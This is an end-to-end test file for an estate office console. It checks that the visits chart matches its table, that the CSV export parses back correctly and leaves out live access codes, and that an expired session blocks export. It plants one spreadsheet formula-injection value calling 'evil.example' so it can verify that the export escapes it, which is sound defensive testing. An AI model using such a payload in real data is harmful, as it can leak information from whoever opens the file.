import { readFileSync } from 'node:fs';
import { expect, test } from './fixtures';
import { officeConsole } from './office-console';
import { parseCsv } from '../server/test-csv';

const CRAFTED = '=HYPERLINK("http://evil.example/?leak","Open")';
/** The demo visit of the main estate that is out, so its code is in the file. */
const CRAFTED_VISIT = '6006';

const dayText = (d: Date) => `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}`;
const daysFrom = (n: number) => { const d = new Date(); d.setDate(d.getDate() + n); return dayText(d); };

test('the office opens the reports of its site, a chart agrees with its table, and the export parses back to the same visits', async ({ browser, backend }) => {
  backend.db().prepare('UPDATE visits SET visitor_name = ? WHERE visit_id = ?').run(CRAFTED, CRAFTED_VISIT);
  const office = await officeConsole(browser, backend, '2001');
  const reports = office.getByRole('region', { name: 'Reports' });
  // The demo visits are hours old; the range holds them whatever the hour.
  const [from, to] = [daysFrom(-2), daysFrom(1)];
  await reports.getByLabel('From', { exact: true }).fill(from);
  await reports.getByLabel('To', { exact: true }).fill(to);
  await reports.getByRole('button', { name: 'Show' }).click();

  const figure = reports.getByRole('figure', { name: 'Visits per day' });
  const table = figure.getByRole('table', { name: 'Visits per day' });
  await expect(table.getByRole('row')).toHaveCount(5);
  const expected = backend.db().prepare(
    "SELECT visit_id FROM visits WHERE estate_id IN ('2001', '2002') AND arrival >= ? AND arrival < ? ORDER BY estate_id, arrival, visit_id",
  ).all(`${from} 00:00:00`, `${daysFrom(2)} 00:00:00`) as Array<{ visit_id: string }>;
  const totals = (await table.locator('tbody tr').evaluateAll((rows) => rows.map((r) => Number(r.lastElementChild?.textContent)))) as number[];
  expect(totals.reduce((a, b) => a + b, 0)).toBe(expected.length);

  // Each bar of the chart is one non-zero cell of the table, as tall as its number on the chart's one scale.
  const chart = figure.getByRole('img', { name: /^Chart: Visits per day/ });
  await expect(chart.locator('svg').first()).toBeVisible();
  const cells = (await table.locator('tbody tr').evaluateAll((rows) => rows.flatMap((r) => [...r.querySelectorAll('td')].slice(0, -1).map((td) => Number(td.textContent))))) as number[];
  const values = cells.filter((n) => n > 0).sort((a, b) => a - b);
  const bars = chart.locator('.MuiBarChart-element');
  const heights = async () => (await bars.evaluateAll((els) => els.map((e) => e.getBoundingClientRect().height).filter((h) => h > 0.5))).sort((a, b) => a - b);
  await expect.poll(async () => (await heights()).length).toBe(values.length);
  const perVisit = (await heights()).at(-1)! / values.at(-1)!;
  expect((await heights()).map((h) => Math.round(h / perVisit))).toEqual(values);

  const download = office.waitForEvent('download');
  await reports.getByRole('button', { name: 'Export visits (CSV)' }).click();
  const file = await (await download).path();
  const [header, ...rows] = parseCsv(readFileSync(file, 'utf8').replace(/^\uFEFF/, ''));
  expect(rows.map((r) => r[0])).toEqual(expected.map((v) => v.visit_id));
  const crafted = rows.find((r) => r[0] === CRAFTED_VISIT)!;
  expect(crafted[header.indexOf('Visitor')]).toBe(`'${CRAFTED}`);
  // Still open, so its code still opens the gate: left out.
  const open = rows.find((r) => r[header.indexOf('Status')] === 'in')!;
  expect(open[header.indexOf('Access code')]).toBe('');
  expect(crafted[header.indexOf('Access code')]).toBe('150683');
});

test('an export asked for after the session has ended saves no file: the office is asked to sign in again', async ({ browser, backend }) => {
  const office = await officeConsole(browser, backend, '2001');
  const reports = office.getByRole('region', { name: 'Reports' });
  await expect(reports.getByRole('button', { name: 'Show' })).toBeEnabled();
  backend.db().prepare('DELETE FROM office_sessions').run();
  const downloads: string[] = [];
  office.on('download', (d) => downloads.push(d.suggestedFilename()));
  const check = office.waitForResponse((r) => r.url().includes('/console_api/reports/export/check'));
  await reports.getByRole('button', { name: 'Export visits (CSV)' }).click();
  expect((await check).status()).toBe(401);
  await expect(office.getByRole('button', { name: 'Sign in' })).toBeVisible();
  await expect(office.getByRole('region', { name: 'Reports' })).toHaveCount(0);
  expect(downloads).toEqual([]);
});
